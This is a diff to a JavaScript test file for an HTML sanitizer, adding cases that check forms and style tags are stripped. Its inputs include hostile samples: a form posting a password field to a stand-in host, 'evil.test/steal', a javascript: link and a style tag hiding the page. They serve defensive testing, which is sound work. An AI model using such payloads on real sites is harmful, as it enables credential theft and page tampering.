@@ -10,6 +10,14 @@ describe('sanitize_html', () => {
     ['<p title="on=1">online = yes, on=2</p>', '<p title="on=1">online = yes, on=2</p>'],
     ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
     ['<b>价格</b> <i>￥9.90</i>', '<b>价格</b> <i>￥9.90</i>'],
+    // A form could post what the shopper types to any address, and a style sheet restyle the whole app.
+    [
+      '<form action="https://evil.test/steal" method="post"><input name="pwd"></form><p>ok</p>',
+      '<input name="pwd"><p>ok</p>',
+    ],
+    ['<FORM><p>in</p></FORM>', '<p>in</p>'],
+    ['<style>body{display:none}</style><p>ok</p>', '<p>ok</p>'],
+    ['<p>a<style>p{color:red}</style>b</p>', '<p>ab</p>'],
     [null, ''],
   ])('%s → %s', (html, expected) => {
     expect(sanitize_html(html)).toBe(expected);
